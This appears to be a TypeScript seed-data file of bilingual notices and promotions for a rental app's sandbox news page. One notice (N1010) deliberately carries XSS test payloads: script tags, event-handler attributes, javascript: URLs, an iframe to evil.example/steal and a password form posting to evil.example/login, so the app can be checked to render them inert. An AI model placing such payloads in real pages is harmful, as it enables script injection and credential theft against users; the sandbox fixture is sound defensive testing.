import type { Texts } from "../core/language";
import type { Picture } from "./media";

/** Kinds of notice, as the service labels them. */
export const NOTICE_KINDS = {
  offer: { hk: "優惠活動", cn: "优惠活动", en: "Offer" },
  notice: { hk: "系統公告", cn: "系统公告", en: "Notice" },
  station: { hk: "新站上線", cn: "新站上线", en: "New station" },
  partner: { hk: "商戶優惠", cn: "商户优惠", en: "Partner offer" },
} satisfies Record<string, Texts>;

export type NoticeKind = keyof typeof NOTICE_KINDS;

/** Builds body HTML with links to the sandbox's own media. */
export type BodyBuilder = (media: (file: string) => string) => { hk: string; en: string };

export interface SandboxNotice {
  id: string;
  kind: NoticeKind;
  title: Texts;
  /** The station or shop the notice is about. */
  siteName: Texts;
  /** As the service writes it: "T" or a blank between date and time (and, for one notice, not a date at all). */
  publishTime: string;
  /** Picture file of the list item and the header; none for a few notices. */
  picture?: string;
  body: BodyBuilder;
  /** In the carousel on top of the news page. */
  top?: boolean;
  /** The station whose status marker the details show (its category and state come from the station). */
  stationName?: string;
  /** 0 none, 1 the service's own voucher, 2 a merchant coupon. */
  couponType: 0 | 1 | 2;
  couponId?: string;
  /** Claim state as seeded; a control can change it. */
  isReceive?: number;
}

const p = (text: string) => `<p>${text}</p>`;
const img = (src: string, alt: string) => `<p><img src="${src}" alt="${alt}" width="640" height="400"></p>`;

const HANDWRITTEN: SandboxNotice[] = [
  {
    id: "N1001",
    kind: "offer",
    title: {
      hk: "新春充電優惠：免費 60 分鐘",
      cn: "新春充电优惠：免费 60 分钟",
      en: "New Year offer: 60 free minutes",
    },
    siteName: { hk: "全線站點", cn: "全线站点", en: "All stations" },
    publishTime: "2026-12-28T10:00:00",
    picture: "notice-N1001.svg",
    top: true,
    couponType: 1,
    couponId: "C2001",
    isReceive: 0,
    body: (m) => ({
      hk:
        p("<strong>新春期間</strong>，每位會員可領取一張 60 分鐘免費租借券。") +
        img(m("notice-N1001-body.svg"), "優惠券") +
        p("領取後請於「我的錢包」/「夸沃優惠券」查看，有效期 30 日。"),
      en:
        p("<strong>Over the New Year</strong> every member can claim a voucher for 60 free minutes.") +
        img(m("notice-N1001-body.svg"), "Voucher") +
        p("Find it under My wallet after claiming; it is valid for 30 days."),
    }),
  },
  {
    id: "N1002",
    kind: "partner",
    title: { hk: "咖啡店合作：買一送一", cn: "咖啡店合作：买一送一", en: "Coffee partner: buy one get one" },
    siteName: { hk: "IFC Mall Level 1", cn: "IFC Mall Level 1", en: "IFC Mall Level 1" },
    publishTime: "2026-12-27 18:30:00",
    picture: "notice-N1002.svg",
    top: true,
    couponType: 2,
    couponId: "BC3001",
    isReceive: 0,
    body: (m) => ({
      hk:
        p("於合作咖啡店出示優惠券，即享飲品買一送一。") +
        img(m("notice-N1002-shop.svg"), "咖啡店") +
        img(m("notice-N1002-menu.svg"), "餐牌") +
        p('<a href="https://www.example.com/partners/coffee">了解合作商戶</a>'),
      en:
        p("Show the coupon at our partner coffee shop: buy one drink, get one free.") +
        img(m("notice-N1002-shop.svg"), "Coffee shop") +
        img(m("notice-N1002-menu.svg"), "Menu") +
        p('<a href="https://www.example.com/partners/coffee">About our partners</a>'),
    }),
  },
  {
    id: "N1003",
    kind: "station",
    title: { hk: "九龍灣 MegaBox 新站上線", cn: "九龙湾 MegaBox 新站上线", en: "New station at Kowloon Bay MegaBox" },
    siteName: { hk: "Kowloon Bay MegaBox", cn: "Kowloon Bay MegaBox", en: "Kowloon Bay MegaBox" },
    publishTime: "2026-12-26T09:15:00",
    picture: "notice-N1003.svg",
    top: true,
    stationName: "Kowloon Bay MegaBox",
    couponType: 0,
    body: (m) => ({
      hk:
        p("新站位於商場地下大堂，開業期間每次租借額外免費 30 分鐘。") +
        `<video src="${m("advert.mp4")}" controls width="640" height="360"></video>` +
        p("歡迎前來體驗。"),
      en:
        p("The new station is in the ground-floor lobby; every rental gets 30 extra free minutes at the opening.") +
        `<video src="${m("advert.mp4")}" controls width="640" height="360"></video>` +
        p("Come and try it."),
    }),
  },
  {
    id: "N1004",
    kind: "notice",
    title: { hk: "系統維護通知", cn: "系统维护通知", en: "Scheduled maintenance" },
    siteName: { hk: "夸沃", cn: "夸沃", en: "Quorvantel" },
    publishTime: "2026-12-24 23:00:00",
    couponType: 0,
    body: () => ({
      hk:
        p("系統將於 12 月 31 日凌晨 2:00 至 4:00 進行維護，期間暫停租借。") +
        "<ul><li>歸還不受影響</li><li>按金照常處理</li></ul>",
      en:
        p("The service is down for maintenance on 31 December from 2:00 to 4:00.") +
        "<ul><li>Returns still work</li><li>Deposits are handled as usual</li></ul>",
    }),
  },
  {
    id: "N1005",
    kind: "offer",
    title: { hk: "聖誕限定優惠（已結束）", cn: "圣诞限定优惠（已结束）", en: "Christmas offer (ended)" },
    siteName: { hk: "全線站點", cn: "全线站点", en: "All stations" },
    publishTime: "2026-12-20T12:00:00",
    picture: "notice-N1005.svg",
    couponType: 1,
    couponId: "C2002",
    isReceive: 1,
    body: () => ({ hk: p("聖誕限定優惠券已過期。"), en: p("The Christmas voucher has expired.") }),
  },
  {
    id: "N1006",
    kind: "partner",
    title: { hk: "甜品店優惠已派發完畢", cn: "甜品店优惠已派发完毕", en: "Dessert coupons all gone" },
    siteName: { hk: "Causeway Bay Plaza", cn: "Causeway Bay Plaza", en: "Causeway Bay Plaza" },
    publishTime: "2026-12-19T15:45:00",
    picture: "notice-N1006.svg",
    couponType: 2,
    couponId: "BC3002",
    isReceive: 4,
    body: () => ({ hk: p("多謝支持，優惠券已全部派發。"), en: p("Thank you: every coupon has been handed out.") }),
  },
  {
    id: "N1007",
    kind: "offer",
    title: { hk: "會員日優惠券", cn: "会员日优惠券", en: "Member day voucher" },
    siteName: { hk: "全線站點", cn: "全线站点", en: "All stations" },
    publishTime: "2026-12-18T08:00:00",
    picture: "notice-N1007.svg",
    couponType: 1,
    couponId: "C2003",
    isReceive: 3,
    body: () => ({ hk: p("您已領取本月會員日優惠券。"), en: p("You have claimed this month’s member day voucher.") }),
  },
  {
    id: "N1008",
    kind: "offer",
    title: { hk: "新用戶專享優惠", cn: "新用户专享优惠", en: "New users only" },
    siteName: { hk: "全線站點", cn: "全线站点", en: "All stations" },
    publishTime: "2026-12-17T08:00:00",
    picture: "notice-N1008.svg",
    couponType: 1,
    couponId: "C2004",
    isReceive: 2,
    body: () => ({ hk: p("只限首次租借的新用戶領取。"), en: p("Only for users who have not rented yet.") }),
  },
  {
    id: "N1009",
    kind: "partner",
    title: { hk: "書店優惠即將開始", cn: "书店优惠即将开始", en: "Bookshop offer coming soon" },
    siteName: { hk: "Sha Tin New Town Plaza", cn: "Sha Tin New Town Plaza", en: "Sha Tin New Town Plaza" },
    publishTime: "2026-12-16T11:00:00",
    picture: "notice-N1009.svg",
    couponType: 2,
    couponId: "BC3003",
    isReceive: 5,
    body: () => ({ hk: p("優惠將於 1 月 1 日開始領取。"), en: p("Claims open on 1 January.") }),
  },
  {
    // Carries what a careless editor or an attacker could put into a notice; the app must show it inert.
    id: "N1010",
    kind: "notice",
    title: { hk: "會員通訊：十二月號", cn: "会员通讯：十二月号", en: "Member newsletter: December" },
    siteName: { hk: "夸沃", cn: "夸沃", en: "Quorvantel" },
    publishTime: "2026-12-15T10:00:00",
    picture: "notice-N1010.svg",
    couponType: 0,
    body: (m) => {
      const hostile =
        '<script>window.__pwned = "script";</script>' +
        '<img src="does-not-exist.png" onerror="window.__pwned = \'onerror\'">' +
        "<p><a href=\"javascript:window.__pwned = 'link'\">點此領獎</a></p>" +
        '<iframe src="https://evil.example/steal" width="300" height="150"></iframe>' +
        '<svg onload="window.__pwned = \'svg\'"><circle r="4"></circle></svg>' +
        "<p style=\"background:url(javascript:window.__pwned='css')\" onclick=\"window.__pwned = 'click'\">多謝閱讀</p>" +
        '<form action="https://evil.example/login"><input name="password" type="password"></form>';
      return {
        hk: p("本月重點：新站上線及會員日優惠。") + img(m("notice-N1010-body.svg"), "通訊") + hostile,
        en:
          p("This month: new stations and the member day voucher.") +
          img(m("notice-N1010-body.svg"), "Newsletter") +
          hostile,
      };
    },
  },
  {
    id: "N1011",
    kind: "station",
    title: { hk: "東涌站暫停服務", cn: "东涌站暂停服务", en: "Tung Chung station offline" },
    siteName: { hk: "Tung Chung Citygate", cn: "Tung Chung Citygate", en: "Tung Chung Citygate" },
    publishTime: "2026-12-14T16:20:00",
    picture: "notice-N1011.svg",
    stationName: "Tung Chung Citygate",
    couponType: 0,
    body: () => ({
      hk: p("站點正在維修，請使用附近站點。"),
      en: p("The station is being repaired; please use one nearby."),
    }),
  },
  {
    id: "N1012",
    kind: "notice",
    title: { hk: "租借收費調整", cn: "租借收费调整", en: "Fee changes" },
    siteName: { hk: "全線站點", cn: "全线站点", en: "All stations" },
    // The service's editors sometimes type the date by hand.
    publishTime: "上週五",
    picture: "notice-N1012.svg",
    couponType: 0,
    body: () => ({ hk: p("由 1 月起，日租上限維持 HK$30。"), en: p("From January the daily cap stays at HK$30.") }),
  },
];

/** Weekly station picks: enough notices for a second page of the list. */
function stationPicks(stationNames: readonly string[]): SandboxNotice[] {
  const out: SandboxNotice[] = [];
  for (let i = 0; i < 14; i++) {
    const site = stationNames[i % stationNames.length] ?? "Central Pier 7 Kiosk";
    const day = String(13 - (i % 13)).padStart(2, "0");
    const week = 14 - i;
    out.push({
      id: `N${2001 + i}`,
      kind: "station",
      title: { hk: `每週站點推介 #${week}`, cn: `每周站点推介 #${week}`, en: `Station of the week #${week}` },
      siteName: { hk: site, cn: site, en: site },
      publishTime: i < 13 ? `2026-12-${day}T09:00:00` : "2026-11-30T09:00:00",
      picture: `notice-N${2001 + i}.svg`,
      stationName: site,
      couponType: 0,
      body: (m) => ({
        hk: p(`本週推介：${site}。`) + img(m(`notice-N${2001 + i}.svg`), site),
        en: p(`This week: ${site}.`) + img(m(`notice-N${2001 + i}.svg`), site),
      }),
    });
  }
  return out;
}

export function seedNotices(stationNames: readonly string[]): SandboxNotice[] {
  return [...HANDWRITTEN, ...stationPicks(stationNames)];
}

/** Newest first; a date the service could not read sorts last. */
export function byPublishTime(a: SandboxNotice, b: SandboxNotice): number {
  const ta = Date.parse(a.publishTime.replace(" ", "T"));
  const tb = Date.parse(b.publishTime.replace(" ", "T"));
  return (Number.isNaN(tb) ? -Infinity : tb) - (Number.isNaN(ta) ? -Infinity : ta);
}

const TAG = /<[^>]*>/g;

/** Whether the search text is in the notice's title, body text or site name, in any language. */
export function matches(notice: SandboxNotice, conditions: string, body: { hk: string; en: string }): boolean {
  const needle = conditions.toLowerCase();
  const hay = [
    ...Object.values(notice.title),
    ...Object.values(notice.siteName),
    body.hk.replace(TAG, " "),
    body.en.replace(TAG, " "),
  ];
  return hay.some((h) => h.toLowerCase().includes(needle));
}

/** The picture of a notice file name: one colour pair per kind. */
export function noticePicture(notice: SandboxNotice | undefined, file: string): Picture {
  const colours: Record<NoticeKind, [string, string]> = {
    offer: ["#60F1A4", "#4FD3CD"],
    partner: ["#FFB86B", "#FF6B8B"],
    station: ["#6BA8FF", "#4FD3CD"],
    notice: ["#9AA5B8", "#5C6B84"],
  };
  const [from, to] = colours[notice?.kind ?? "notice"];
  return { label: notice?.title.en ?? file.replace(/\.svg$/, ""), from, to, width: 640, height: 400 };
}
